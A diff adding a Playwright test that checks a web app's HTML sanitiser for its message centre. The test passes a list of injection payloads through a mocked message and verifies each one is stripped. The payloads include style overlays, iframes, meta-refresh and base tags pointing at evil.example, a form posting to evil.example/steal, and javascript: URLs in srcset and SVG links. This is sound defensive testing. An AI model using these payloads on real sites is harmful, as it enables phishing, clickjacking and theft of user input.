@@ -152,6 +152,104 @@ test.describe('the message centre', () => {
     dropSanitiserReport(guard);
   });
 
+  test("the web sanitiser's own rules: no forbidden tag or attribute reaches the page", async ({
+    page,
+    guard,
+  }) => {
+    // One row per rule of the sanitiser beyond its default profile, and per kind of address
+    // that must never arrive; each row's words show that the row itself got through.
+    const rows: [string, string][] = [
+      ['style tag', '<style>body{display:none}</style>'],
+      ['style attribute', '<p style="position:fixed;inset:0;z-index:99">over the app</p>'],
+      ['class', '<p class="app-root">borrowed class</p>'],
+      ['id', '<p id="app-root">borrowed id</p>'],
+      ['form', '<form action="https://evil.example/steal">a form</form>'],
+      ['input', '<input name="pin" value="1234">'],
+      ['button', '<button type="submit">press</button>'],
+      ['textarea', '<textarea>typed</textarea>'],
+      ['select', '<select><option>one</option></select>'],
+      ['iframe', '<iframe src="https://evil.example/"></iframe>'],
+      ['object', '<object data="https://evil.example/x.swf"></object>'],
+      ['meta http-equiv', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
+      ['base', '<base href="https://evil.example/">'],
+      ['target', '<a href="https://example.com/" target="_top">away</a>'],
+      ['formaction', '<a href="https://example.com/" formaction="https://evil.example/">f</a>'],
+      ['srcset', '<img src="x.png" srcset="https://evil.example/a.png 1x">'],
+      ['srcset with javascript:', '<img src="x.png" srcset="javascript:alert(1) 1x">'],
+      [
+        'xlink:href with javascript:',
+        '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>',
+      ],
+    ];
+    const body = rows
+      .map(([name, html], index) => `<div title="row ${index}">row ${index} ${name}: ${html}</div>`)
+      .join('');
+    await loggedIn(page);
+    await openApp(page, '/notification');
+    const record = {
+      id: 1399,
+      messageType: 3,
+      messageTitle: 'Sanitiser rows',
+      messageContentOverview: 'rows',
+      messageContent: body,
+      messageIcon: '',
+      sendTime: Date.now(),
+      ifRead: 1,
+      buttonLink: '',
+      buttonName: '',
+    };
+    await backend.fault({
+      path: 'app/userMessage/new/getList',
+      kind: 'raw',
+      body: JSON.stringify({ code: 0, msg: '', data: { content: [record], totalSize: 1 } }),
+      times: 1,
+    });
+    await page.getByTestId('message-type-3').click();
+    await page.getByLabel('Sanitiser rows', { exact: true }).click();
+    const shown = page.getByTestId('message-body');
+    await expect(shown).toContainText(`row ${rows.length - 1}`);
+    const found = await shown.evaluate(
+      (root, rowNames) => {
+        const tags = ['STYLE', 'FORM', 'INPUT', 'BUTTON', 'TEXTAREA', 'SELECT', 'IFRAME'];
+        tags.push('OBJECT', 'META', 'BASE');
+        const names = ['style', 'class', 'id', 'target', 'srcset', 'formaction', 'http-equiv'];
+        const report: Record<string, string[]> = {};
+        rowNames.forEach((rowName, index) => {
+          const row = root.querySelector(`[title="row ${index}"]`);
+          if (!row) {
+            report[rowName] = ['row missing'];
+            return;
+          }
+          const leaks: string[] = [];
+          for (const element of Array.from(row.querySelectorAll('*'))) {
+            if (tags.includes(element.tagName.toUpperCase())) leaks.push(element.tagName);
+            for (const attribute of Array.from(element.attributes)) {
+              if (names.includes(attribute.localName)) leaks.push(attribute.name);
+              if (/^\s*javascript:/i.test(attribute.value)) leaks.push(attribute.name);
+            }
+          }
+          report[rowName] = leaks;
+        });
+        return report;
+      },
+      rows.map(([name]) => name),
+    );
+    expect(found).toEqual(Object.fromEntries(rows.map(([name]) => [name, []])));
+    // And nothing of it took effect on the app around it.
+    await expect(page.getByTestId('app-root')).toBeVisible();
+    expect(await page.evaluate(() => document.baseURI)).toBe(page.url());
+    await expect(shown.getByText('over the app')).toBeVisible();
+    // Chromium reports the page policy against the body's `<base>` as the sanitiser parses it,
+    // in a document of its own; the page's base stayed (above), the report is all it is.
+    const isBaseReport = (text: string) =>
+      text.startsWith("Setting the document's base URI to 'https://evil.example/' violates");
+    guard.consoleErrors.splice(
+      0,
+      guard.consoleErrors.length,
+      ...guard.consoleErrors.filter(text => !isBaseReport(text)),
+    );
+  });
+
   test('the detail with an action button, inside the column on a wide window', async ({ page }) => {
     await page.setViewportSize({ width: 1280, height: 900 });
     await loggedIn(page);
